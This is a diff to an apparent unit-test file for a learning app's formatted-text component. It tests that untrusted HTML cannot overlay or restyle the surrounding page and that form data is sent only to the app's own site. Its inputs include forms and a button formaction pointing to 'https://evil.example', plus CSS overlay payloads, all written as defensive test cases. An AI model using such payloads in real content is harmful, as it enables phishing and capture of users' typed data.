@@ -50,12 +50,17 @@ describe('a formatted text', () => {
   const handleHtml = vi.fn();
   const getFiltersAndFormatText = vi.fn();
   const getSrcByUrl = vi.fn();
+  const downloadUrl = vi.fn();
 
   beforeEach(() => {
     vi.resetAllMocks();
     handleHtml.mockResolvedValue(undefined);
     getSrcByUrl.mockResolvedValue(PIXEL);
-    const site = { getId: () => 'site1', containsUrl: (url: string) => url.startsWith(SITE) };
+    const site = {
+      getId: () => 'site1',
+      getURL: () => SITE,
+      containsUrl: (url: string) => url.startsWith(SITE),
+    };
     TestBed.configureTestingModule({
       providers: [
         provideIonicAngular(),
@@ -69,7 +74,10 @@ describe('a formatted text', () => {
             isLoggedIn: () => false,
           },
         },
-        { provide: CoreFilepoolProvider, useValue: { getSrcByUrl, getUrlByUrl: getSrcByUrl } },
+        {
+          provide: CoreFilepoolProvider,
+          useValue: { getSrcByUrl, getUrlByUrl: getSrcByUrl, downloadUrl },
+        },
         { provide: CoreContentLinksHelperProvider, useValue: { handleLink } },
         { provide: CoreFilterDelegate, useValue: { handleHtml } },
         { provide: CoreFilterHelperProvider, useValue: { getFiltersAndFormatText } },
@@ -164,14 +172,57 @@ describe('a formatted text', () => {
     expect(handleLink).toHaveBeenCalledOnce();
   });
 
-  it('sends its forms, and shows its frames, outside of the app', async () => {
+  it.each([
+    '<p style="position: fixed; inset: 0; z-index: 9">Maren Holt, Teacher</p>',
+    '<b style="margin-top: -90px; display: block; background: red">x</b>',
+    '<span class="ion-page">x</span>',
+    '<style>body, p, * { position: fixed !important; inset: 0; contain: none !important }</style><p>x</p>',
+    '<style>@keyframes core-turn { to { opacity: 0 } } @font-face { font-family: Own; src: local(x) }</style><i>x</i>',
+    '<p style="text-shadow: 0 -50px red; outline: 99px solid">x</p>',
+  ])('covers and changes nothing around it: %s', async text => {
+    const other = document.createElement('p');
+    other.textContent = 'Jonas Weber, Student';
+    other.style.cssText = 'font: 16px Own; animation: core-turn 1s -0.9s paused; height: 40px; margin: 0';
+    fixture.nativeElement.querySelector('#around').before(other);
+    await show({ text });
+
+    const { left, top, height } = other.getBoundingClientRect();
+    expect(document.elementFromPoint(left + 5, top + 5)).toBe(other);
+    expect(height).toBe(40);
+    expect(getComputedStyle(other).opacity).toBe('1');
+    const box = getComputedStyle(element);
+    expect([box.position, box.display, box.contain]).toEqual(['relative', 'block', 'layout paint']);
+  });
+
+  it('stays in the line of what is around it when it is only words', async () => {
+    await show({ text: 'Salt <b style="color: red">water</b>' });
+
+    expect(getComputedStyle(element).display).toBe('inline');
+  });
+
+  it('sends what is typed into its forms to its site, and to nobody else', async () => {
+    const send = vi.fn((event: Event) => event.preventDefault());
+    fixture.nativeElement.addEventListener('submit', send);
     await show({
-      text: `<form action="${SITE}"></form>
-        <object src="${SITE}" data="local-files/page.html"></object>
-        <iframe src="./assets/../local-files/page.html"></iframe>`,
+      text: `<form action="/search"><input name="title" value="salt"><input type="password"><button>1</button></form>
+        <form action="https://evil.example"><input name="user"><button>2</button></form>
+        <form><button formaction="https://evil.example">3</button></form>`,
+    });
+    element.querySelectorAll('button').forEach(button => button.click());
+
+    expect(element.querySelector('[type=password]')).toBeNull();
+    expect(send).toHaveBeenCalledOnce();
+    const form = send.mock.calls[0][0].target as HTMLFormElement;
+    expect(form).toMatchObject({ action: `${SITE}/search`, target: '_blank', rel: 'noopener' });
+    expect([...new FormData(form)]).toEqual([['title', 'salt']]);
+  });
+
+  it('has no frames with an address of the app', async () => {
+    await show({
+      text: `<object src="${SITE}" data="local-files/page.html"></object>
+        <iframe src="./assets/../local-files/page.html"></iframe><iframe src="./#return=x"></iframe>`,
     });
 
-    expect(element.querySelector('form')).toMatchObject({ target: '_blank', rel: 'noopener' });
     expect(element.querySelector('iframe, object')).toBeNull();
   });
 
@@ -180,16 +231,37 @@ describe('a formatted text', () => {
       text: `<embed src="https://a.invalid/1" height="90">
         <iframe src="https://a.invalid/2" sandbox="allow-scripts allow-top-navigation"></iframe>
         <object data="https://a.invalid/Week 1.pdf#page=2"></object>
-        <object data="${SITE}/a.pdf"></object>`,
+        <iframe src="${SITE}/mod/url/view.php?id=1" allowfullscreen></iframe>`,
     });
 
-    const [first, second] = element.querySelectorAll('iframe');
+    const [first, second, own] = element.querySelectorAll('iframe');
     expect(first.outerHTML).toContain('height="90"');
     expect(first.sandbox).toContain('allow-scripts');
     expect(first.sandbox).not.toContain('allow-top-navigation');
     expect(second.sandbox.value).toBe('allow-scripts');
     expect(element.querySelector('a')!.textContent).toBe('Week 1.pdf');
-    expect(element.querySelectorAll('object, embed')).toHaveLength(1);
+    expect(own.sandbox).toContain('allow-scripts');
+    expect(own.sandbox).not.toContain('allow-top-navigation');
+    expect(own.allowFullscreen).toBe(true);
+  });
+
+  it('shows PDF files of its site from the device, which is the only way that browsers know', async () => {
+    vi.spyOn(navigator, 'pdfViewerEnabled', 'get').mockReturnValue(true);
+    const copy = new URL('local-files/sites/1/filepool/a.pdf', document.baseURI).href;
+    downloadUrl.mockImplementation(async (_siteId, url: string) => {
+      if (url.endsWith('/a.pdf')) {
+        return copy;
+      }
+      throw new Error('offline');
+    });
+    await show({
+      text: `<object data="${SITE}/a.pdf#page=2"></object><iframe src="${SITE}/b.pdf"></iframe>`,
+    });
+
+    expect(element.querySelector('iframe')!.src).toBe(`${copy}#page=2`);
+    expect(element.querySelector('iframe')!.hasAttribute('sandbox')).toBe(false);
+    element.querySelector('a')!.click();
+    await vi.waitFor(() => expect(handleLink.mock.calls[0][0]).toBe(`${SITE}/b.pdf`));
   });
 
   it('has no links that would start the app anew', async () => {
